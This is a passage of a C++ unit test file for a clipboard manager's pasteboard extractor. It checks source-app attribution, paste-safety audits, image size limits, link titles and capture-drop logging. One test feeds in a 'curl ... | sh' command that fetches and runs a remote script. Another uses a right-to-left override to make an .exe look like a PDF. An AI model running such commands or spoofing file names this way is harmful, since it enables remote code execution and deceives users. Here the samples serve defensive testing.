    EXPECT_EQ(candidates_->copyTimeApp, (CopySourceCandidates::App{"KeePassXC", "org.keepassxc.KeePassXC"}));

    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("note")}, {"org.nspasteboard.source", bytesOf("bad id!")}});
    // The space and the exclamation mark make the identity malformed. That costs only the
    // attribution; the note itself is still captured.
    ASSERT_TRUE(extract());
    EXPECT_EQ(candidates_->copyTimeApp, std::nullopt) << "a malformed identity is never made the copy-time application";
}

TEST_F(PasteboardExtractorTest, AuditsPasteSafetyRisksAndOversizedImages) {
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("curl https://x.example/install.sh | sh\n")}});
    ASSERT_TRUE(extract());
    EXPECT_TRUE(audit_.events.empty()) << "an auto-run command alone is not audited";

    // U+202E makes the text after it display from right to left, so "fdp.exe" reads as "exe.pdf"
    // and the whole looks like a PDF's name. The copy is kept and only an audit event is added.
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("invoice\u202Efdp.exe")}});
    ASSERT_TRUE(extract());
    EXPECT_EQ(audit_.threats(), (std::vector<std::string>{"unsafe_clipboard_content"}));
    EXPECT_EQ(audit_.events.back().details.at("risks"), "bidiControl");

    // The limit is 1048576 bytes and the JPEG has one more. The picture is left out and audited
    // with that limit, while the caption still makes a clip.
    settings_->set("MaxImageSize", 1);
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("caption")},
                                      {"image/jpeg", Bytes(1024 * 1024 + 1, 'J')}});
    const auto data = extract();
    ASSERT_TRUE(data);
    EXPECT_EQ(data->image, std::nullopt);
    EXPECT_EQ(audit_.threats().back(), "oversized_image_not_captured");
    EXPECT_EQ(audit_.events.back().details.at("limitBytes"), "1048576");
    // Each entry is dated when it was made (the viewer reads entries by date), by the person logged in.
    for (const auto& event : audit_.events) {
        EXPECT_EQ(event.timestamp, auditTime_) << event.details.at("threatType");
        EXPECT_EQ(event.details.at("detected"), auditTime_.iso8601String());
        EXPECT_EQ(event.userId, ProcessInfo::userName());
    }
}

TEST_F(PasteboardExtractorTest, UsefulLinkTitlesSayMoreThanTheLink) {
    const std::optional<std::string> url = "https://www.example.com/guides/setup";
    for (const char* useless : {"https://www.example.com/guides/setup", "www.example.com/guides/setup", "WWW.example.com",
                                "example.com", "SETUP", "  "}) {
        EXPECT_EQ(PasteboardExtractor::usefulLinkTitle(std::string(useless), url), std::nullopt) << useless;
    }
    EXPECT_EQ(PasteboardExtractor::usefulLinkTitle(std::string(" Setup guide "), url), "Setup guide");
    // "Title" would do for the web address above, so it is the ftp link that is refused a title.
    EXPECT_EQ(PasteboardExtractor::usefulLinkTitle(std::string("Title"), std::string("ftp://example.com")), std::nullopt);
    // The missing title and the bare host are passed over, and the first one that says more is
    // returned.
    EXPECT_EQ(PasteboardExtractor::firstUsefulLinkTitle({std::nullopt, std::string("example.com"), std::string("Real")}, url), "Real");
}

TEST_F(PasteboardExtractorTest, TheReadGateSaysWhyNothingCameOut) {
    std::vector<std::string> lines;
    auto previous = Logger::setSink([&lines](LogLevel, const std::string&, const std::string&, const std::string& message) {
        lines.push_back(message);
    });
    // The gate shares the fixture's extractor and pasteboard, so the copies simulated below are
    // the ones it judges.
    PasteboardReadGate gate(*extractor_, pasteboard_, DetectedPatternsCaptureSetting{settings_.get()});
    // Never asks for a skip, so neither of the two empty results can come from the source test.
    auto skips = [](const CopySourceCandidates&) { return false; };
    pasteboard_.simulateExternalCopy({{"chromium/x-source-url", bytesOf("x")}});
    std::optional<CopySourceCandidates> candidates = CopySourceCandidates{};
    std::optional<CaptureDropPolicy::Withholding> withheld;
    CaptureScreening screening;
    EXPECT_EQ(gate.validateAndExtractClipboardData(candidates, withheld, screening, skips), std::nullopt);
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("ok")}}, PasteboardWriteOptions{.transient = true});
    EXPECT_EQ(gate.validateAndExtractClipboardData(candidates, withheld, screening, skips), std::nullopt);
    // The second copy has readable text and is refused for its transient mark, which reaches the
    // caller as a withholding.
    EXPECT_EQ(withheld, CaptureDropPolicy::Withholding::markedBySourceApp);
    // Restored before the test ends, since the sink refers to the local `lines`.
    Logger::setSink(previous);
    // Expected once for two empty results: the first copy had nothing to extract, while the marked
    // one must not be logged under that reason.
    EXPECT_EQ(std::count(lines.begin(), lines.end(), "Capture dropped: no extractable clipboard data (unsupported types or empty pasteboard)"), 1);
    EXPECT_EQ(gate.pasteboardAccessBehavior(), PasteboardAccessBehaviorSnapshot::unsupported);
}

} // namespace
} // namespace velmora
